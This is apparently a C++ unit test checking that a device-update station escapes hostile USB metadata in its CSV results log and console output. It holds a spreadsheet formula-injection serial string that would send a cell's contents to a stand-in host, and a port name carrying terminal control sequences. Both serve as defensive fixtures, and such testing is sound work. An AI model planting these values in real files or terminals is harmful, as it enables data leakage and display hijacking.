// A converter whose USB serial string is a spreadsheet's formula and a port whose name would
// control a terminal, through the station with the real updater as its worker: the results
// log's CSV keeps the formula from acting and the name from controlling, the station's lines
// show both escaped.
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <sstream>

#include "station/Station.h"
#include "station/StationLog.h"
#include "tests/hostile/HostileKit.h"
#include "tests/support/PortDoubles.h"

namespace lumbra {

namespace {

std::vector<std::string> fileLines(const std::string& path) {
    std::ifstream in(path);
    std::vector<std::string> lines;
    for (std::string line; std::getline(in, line);)
        lines.push_back(line);
    return lines;
}

TEST(HostileStation, DescriptorsAndPortNamesNeitherActInTheLogNorControlTheLines) {
    TempDir dir;
    SimulatedLogger logger(loggerSettings());
    const std::string port = dir.file("tty\x1B[2J\xC2\x9BUSB0");
    std::filesystem::create_symlink(logger.port(), port);
    const std::string serial = "=HYPERLINK(\"http://x/?\"&A1,\"y\")";

    StationOptions options;
    options.once = true;
    options.yes = true;
    options.ports = {port};
    options.logPath = dir.file("results.csv");
    ListedPorts none;
    PipePortEvents silent;
    std::ostringstream out, err;
    StationSetup setup;
    setup.worker = updateCommand(LUMBRA_CLI_PATH, options);
    setup.ports = &none;
    setup.events = &silent;
    setup.usbLookup = [&](const std::string&) { return UsbIdentity{serial, "+0403", "@6001"}; };
    setup.out = &out;
    setup.err = &err;
    setup.watchInterrupts = false;
    ASSERT_EQ(runStation(options, setup), 0) << err.str() << out.str();
    EXPECT_TRUE(logger.holdsBuiltInImage());

    const std::vector<std::string> rows = fileLines(options.logPath);
    ASSERT_EQ(rows.size(), 2u);
    EXPECT_EQ(rows[0], csvHeader());
    const std::string shownPort = dir.file("tty\\x1B[2J\\x9BUSB0");
    EXPECT_NE(rows[1].find("," + shownPort + ",\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"y\"\")\",'+0403,'@6001,"),
              std::string::npos)
        << rows[1];
    for (const std::string& text : {rows[1], out.str()})
        EXPECT_EQ(text.find_first_of("\x1B\x9B"), std::string::npos) << text;
    EXPECT_NE(out.str().find(" " + shownPort + ": updated"), std::string::npos) << out.str();
}

} // namespace

} // namespace lumbra
